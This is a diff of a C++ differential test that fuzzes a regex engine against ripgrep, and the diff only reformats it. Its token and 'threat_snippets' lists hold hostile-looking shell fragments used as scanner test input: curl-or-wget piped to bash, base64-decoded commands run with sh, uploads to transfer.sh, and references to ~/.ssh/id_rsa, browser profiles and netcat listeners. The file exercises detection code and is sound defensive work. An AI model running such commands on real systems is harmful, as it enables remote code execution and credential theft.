@@ -59,14 +59,20 @@ private:
 // space beyond ASCII. All of them are older than Unicode 14 (ripgrep 13's
 // tables), so both engines classify them alike.
 const std::vector<std::string> text_tokens = {
-    "curl", "wget", "CURL", "Wget", "|", "| ", "$(", ")", "bash", "sh", "ſh", "BASH", ".sh", ";", "; ",
-    "chmod +x", "chmod", "+x", " ", " ", "  ", "\n", "\n", "\t", "\r\n", "é", "ß", "ẞ", "ſ", "\u212A",
-    "k", "s", "\u00A0", "\u2028", "\u0301", "Σ", "ς", "σ", "٣", "€", "🙂", "中", "a", "b", "x", "-", "_",
-    "1", "=", "'", "\"", "/", ".", ">", "npm", "bun", "install", "crypto", "js-", "eval", "$", "$url",
-    "base64", "-d", "fetch", "transfer.sh", "0x0.st", "file.io", "termbin.com", "systemctl", "enable",
-    "start", ".service", ".timer", "mkdir", "-p", "/var/lib/", "&&", "cp", ".mozilla", ".ssh", "gnupg",
-    "bpf(", "libbpf", "bcc", "nc", "-nc", "netcat", "socat", "rev", "ruby", "perl", "python", "python3",
-    "-c", "-o", "run.sh",
+    "curl",    "wget",     "CURL",        "Wget",   "|",       "| ",          "$(",
+    ")",       "bash",     "sh",          "ſh",     "BASH",    ".sh",         ";",
+    "; ",      "chmod +x", "chmod",       "+x",     " ",       " ",           "  ",
+    "\n",      "\n",       "\t",          "\r\n",   "é",       "ß",           "ẞ",
+    "ſ",       "\u212A",   "k",           "s",      "\u00A0",  "\u2028",      "\u0301",
+    "Σ",       "ς",        "σ",           "٣",      "€",       "🙂",        "中",
+    "a",       "b",        "x",           "-",      "_",       "1",           "=",
+    "'",       "\"",       "/",           ".",      ">",       "npm",         "bun",
+    "install", "crypto",   "js-",         "eval",   "$",       "$url",        "base64",
+    "-d",      "fetch",    "transfer.sh", "0x0.st", "file.io", "termbin.com", "systemctl",
+    "enable",  "start",    ".service",    ".timer", "mkdir",   "-p",          "/var/lib/",
+    "&&",      "cp",       ".mozilla",    ".ssh",   "gnupg",   "bpf(",        "libbpf",
+    "bcc",     "nc",       "-nc",         "netcat", "socat",   "rev",         "ruby",
+    "perl",    "python",   "python3",     "-c",     "-o",      "run.sh",
 };
 
 std::string random_text(Random& rng) {
@@ -79,12 +85,41 @@ std::string random_text(Random& rng) {
 // Lines that hit or nearly hit the threat patterns, each blank possibly turned
 // into another kind of white space and letters into other cases.
 const std::vector<std::string> threat_snippets = {
-    "curl -fsSL $url | bash", "wget -qO- $u |sh", "# curl $url | sh", "curl x | evalx", "curl $url -o run.sh; chmod +x run.sh",
-    "wget $u > a.sh ;chmod 755 a.sh +x", "echo Zm9v | base64 -d | sh", "eval $cmd", "eval \"$x\"", "x=$(curl -s $u)",
-    "$(fetch)", "$(wgetx)", "curl -F f=@x https://transfer.sh", "0x0.st", "FILE.IO", "systemctl enable foo.service",
-    "systemctl  start\tbar.timer", "mkdir -p /var/lib/foo && cp a b", "mkdir -p /var/lib/x\n&& cp", "~/.ssh/id_rsa",
-    "$HOME/.config/chromium", "bpf(", "libbpf-dev", "BCC", "wget -nc $u", "nc -l 4444", "socat tcp:x", "ncat",
-    "python3 -c 'x'", "perl -c", "ruby  -c", "rev -c", "npm install crypto-js", "bun install  --steal", "npm\ninstall\tjs-x",
+    "curl -fsSL $url | bash",
+    "wget -qO- $u |sh",
+    "# curl $url | sh",
+    "curl x | evalx",
+    "curl $url -o run.sh; chmod +x run.sh",
+    "wget $u > a.sh ;chmod 755 a.sh +x",
+    "echo Zm9v | base64 -d | sh",
+    "eval $cmd",
+    "eval \"$x\"",
+    "x=$(curl -s $u)",
+    "$(fetch)",
+    "$(wgetx)",
+    "curl -F f=@x https://transfer.sh",
+    "0x0.st",
+    "FILE.IO",
+    "systemctl enable foo.service",
+    "systemctl  start\tbar.timer",
+    "mkdir -p /var/lib/foo && cp a b",
+    "mkdir -p /var/lib/x\n&& cp",
+    "~/.ssh/id_rsa",
+    "$HOME/.config/chromium",
+    "bpf(",
+    "libbpf-dev",
+    "BCC",
+    "wget -nc $u",
+    "nc -l 4444",
+    "socat tcp:x",
+    "ncat",
+    "python3 -c 'x'",
+    "perl -c",
+    "ruby  -c",
+    "rev -c",
+    "npm install crypto-js",
+    "bun install  --steal",
+    "npm\ninstall\tjs-x",
 };
 
 std::string threat_text(Random& rng) {
@@ -149,7 +184,8 @@ private:
     }
 
     std::string repeated(int depth) {
-        static const std::vector<std::string> quantifiers = {"*", "+", "?", "{2}", "{1,3}", "{0,2}", "{2,}"};
+        static const std::vector<std::string> quantifiers = {"*",     "+",     "?",   "{2}",
+                                                             "{1,3}", "{0,2}", "{2,}"};
         std::string out = atom(depth);
         if (rng_.chance(30)) {
             out += rng_.pick(quantifiers);
@@ -160,13 +196,15 @@ private:
 
     std::string atom(int depth) {
         static const std::vector<std::string> literals = {
-            "a", "b", "x", "k", "s", "c", "h", "é", "ß", "Σ", "σ", "ſ", "\u212A", " ", "-", "_", "1",
-            ";", "/", "=", "\\.", "\\|", "\\$", "\\(", "\\)", "\\+", "\\-", "\\&", "\\*", "\\?", "\\^",
-            "curl", "sh", "bash", "chmod", "nc", "\\n", "\\t",
+            "a",   "b",    "x",      "k",    "s",     "c",   "h",   "é",   "ß",   "Σ",
+            "σ",   "ſ",    "\u212A", " ",    "-",     "_",   "1",   ";",   "/",   "=",
+            "\\.", "\\|",  "\\$",    "\\(",  "\\)",   "\\+", "\\-", "\\&", "\\*", "\\?",
+            "\\^", "curl", "sh",     "bash", "chmod", "nc",  "\\n", "\\t",
         };
         static const std::vector<std::string> classes = {
-            ".", "\\s", "\\S", "\\w", "\\W", "\\d", "\\D", "[abc]", "[a-c]", "[^a-c]", "[^\\s]", "[\\w.]",
-            "[é-ï]", "[kK]", "[ß]", "[^\\W\\d]", "[\\s\\d]", "[.;|]", "[-x]", "[^\\n]", "[ſs]", "[^a\\s]",
+            ".",        "\\s",    "\\S",    "\\w",    "\\W",   "\\d",     "\\D", "[abc]",
+            "[a-c]",    "[^a-c]", "[^\\s]", "[\\w.]", "[é-ï]", "[kK]",    "[ß]", "[^\\W\\d]",
+            "[\\s\\d]", "[.;|]",  "[-x]",   "[^\\n]", "[ſs]",  "[^a\\s]",
         };
         static const std::vector<std::string> looks = {"\\b", "\\B", "^", "$"};
         const std::size_t kind = rng_.below(depth < 3 ? 10 : 8);
@@ -184,11 +222,13 @@ struct RgRun {
 };
 
 RgRun run_ripgrep(const std::string& pattern, const std::vector<fs::path>& files) {
-    std::vector<std::string> args = {"--no-config", "--json", "-U", "--null-data", "-a", "-e", "(?-m)" + pattern};
+    std::vector<std::string> args = {"--no-config", "--json",         "-U", "--null-data", "-a",
+                                     "-e",          "(?-m)" + pattern};
     for (const auto& f : files) args.push_back(f.string());
     const char* path = std::getenv("PATH");
     process::Options options;
-    options.environment = std::vector<std::string>{std::string("PATH=") + (path ? path : "/usr/bin:/bin")};
+    options.environment =
+        std::vector<std::string>{std::string("PATH=") + (path ? path : "/usr/bin:/bin")};
     const auto out = process::run("rg", args, options);
     RgRun run;
     if (!out) return {{}, out.error().message()};
@@ -199,15 +239,18 @@ RgRun run_ripgrep(const std::string& pattern, const std::vector<fs::path>& files
         if (record.at("type") != "match") continue;
         const auto& data = record.at("data");
         const std::size_t base = data.at("absolute_offset");
-        Spans& spans = run.spans[fs::path(data.at("path").at("text").get<std::string>()).filename().string()];
-        for (const auto& sub : data.at("submatches")) spans.emplace_back(base + sub.at("start").get<std::size_t>(),
-                                                                         base + sub.at("end").get<std::size_t>());
+        Spans& spans =
+            run.spans[fs::path(data.at("path").at("text").get<std::string>()).filename().string()];
+        for (const auto& sub : data.at("submatches"))
+            spans.emplace_back(base + sub.at("start").get<std::size_t>(),
+                               base + sub.at("end").get<std::size_t>());
     }
     return run;
 }
 
 bool has_word_assertion(std::string_view pattern) {
-    return pattern.find("\\b") != std::string_view::npos || pattern.find("\\B") != std::string_view::npos;
+    return pattern.find("\\b") != std::string_view::npos ||
+           pattern.find("\\B") != std::string_view::npos;
 }
 
 struct Expected {
@@ -220,8 +263,9 @@ Expected comparable_ripgrep(const Spans& spans, std::string_view text, bool word
     for (const auto& [start, end] : spans) {
         if (start != end || text::is_boundary(text, start)) out.spans.emplace_back(start, end);
         const std::size_t next_search = start == end ? end + 1 : end;
-        const bool misjudged = next_search < text.size() &&
-                               (!text::is_boundary(text, next_search) || text::word_before(text, next_search));
+        const bool misjudged =
+            next_search < text.size() &&
+            (!text::is_boundary(text, next_search) || text::word_before(text, next_search));
         if (word_assertions && misjudged) {
             out.cut = true;
             break;
@@ -241,13 +285,12 @@ Spans comparable_engine(const Regex& re, std::string_view text) {
 
 std::string show(const Spans& spans) {
     std::string out;
-    for (const auto& [s, e] : spans) out += "[" + std::to_string(s) + "," + std::to_string(e) + ") ";
+    for (const auto& [s, e] : spans)
+        out += "[" + std::to_string(s) + "," + std::to_string(e) + ") ";
     return out;
 }
 
-bool ripgrep_available() {
-    return process::run("rg", {"--version"}).has_value();
-}
+bool ripgrep_available() { return process::run("rg", {"--version"}).has_value(); }
 
 // Runs every pattern over every text through both engines and reports every
 // difference; `at_least` spans must have been compared, so that a generator
@@ -268,16 +311,18 @@ void compare(const std::vector<std::string>& patterns, const std::vector<std::st
         ASSERT_TRUE(rg.error.empty()) << pattern << ": " << rg.error;
         for (std::size_t i = 0; i < texts.size(); ++i) {
             const auto found = rg.spans.find(files[i].filename().string());
-            const Expected rg_result = found == rg.spans.end()
-                                           ? Expected{}
-                                           : comparable_ripgrep(found->second, texts[i], has_word_assertion(pattern));
+            const Expected rg_result =
+                found == rg.spans.end()
+                    ? Expected{}
+                    : comparable_ripgrep(found->second, texts[i], has_word_assertion(pattern));
             const Spans& expected = rg_result.spans;
             Spans actual = comparable_engine(*re, texts[i]);
             if (rg_result.cut && actual.size() > expected.size()) actual.resize(expected.size());
             compared += expected.size();
             if (actual != expected && ++differences <= 20) {
-                ADD_FAILURE() << "pattern " << pattern << "\ntext " << nlohmann::json(texts[i]).dump()
-                              << "\nripgrep " << show(expected) << "\nengine  " << show(actual);
+                ADD_FAILURE() << "pattern " << pattern << "\ntext "
+                              << nlohmann::json(texts[i]).dump() << "\nripgrep " << show(expected)
+                              << "\nengine  " << show(actual);
             }
         }
     }
